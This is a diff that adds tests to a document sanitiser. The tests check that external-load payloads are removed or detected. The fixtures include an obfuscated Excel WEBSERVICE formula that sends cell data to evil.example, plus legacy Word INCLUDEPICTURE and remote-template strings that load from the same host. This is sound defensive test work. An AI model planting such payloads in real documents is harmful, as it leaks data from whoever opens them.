@@ -105,6 +105,26 @@ test.each(["<!--> <![CDATA[ -->%<!-- ]]> -->", "<?a > <![CDATA[ ?>%<?a ]]> ?>"])
   expect(withoutOutsideLinks(pack({ "word/_rels/footer1.xml.rels": relations }))).toMatchObject({ dropped: 1 });
 });
 
+test("a cell that asked an address keeps what it showed", () => {
+  const cells = (formula: string) => `<worksheet><c r="A1">${formula}<v>12</v></c><c><f>SUM(A1)</f></c></worksheet>`;
+  const formula = '<f>_xlfn.WEB&#83;ERVICE("https://evil.example/?x="&amp;A2)</f>';
+  const safe = withoutOutsideLinks(pack({ "xl/worksheets/sheet1.xml": cells(formula) }));
+  if ("refused" in safe) throw new Error(safe.refused);
+  const sheet = unzipSync(new Uint8Array(safe.bytes))["xl/worksheets/sheet1.xml"] ?? new Uint8Array();
+  expect(strFromU8(sheet)).toBe(cells(""));
+});
+
+test.each([
+  [true, "a linked picture", '\x13 INCLUDEPICTURE "https://evil.example/a.png" \\d\x14\x01\x15'],
+  [true, "a template", "T\0https://evil.example/t.dot"],
+  [false, "links to click", '\x13 HYPERLINK "https://court.example/a" \x14https://court.example/a\x15'],
+])("an old Word file loads from outside: %s for %s", (isLoading, _, text) => {
+  for (const encoding of ["latin1", "utf16le"] as const) {
+    const file = Buffer.concat([Buffer.from("d0cf11e0", "hex"), Buffer.from(text, encoding)]);
+    expect(loadsFromOutside(new Uint8Array(file).buffer)).toBe(isLoading);
+  }
+});
+
 test("macros are refused, and a plain file stays as it is", () => {
   expect(withoutOutsideLinks(pack({ "word/vbaProject.bin": "x" }))).toHaveProperty("refused");
   const plain = pack({ "word/document.xml": "<w:document/>" });
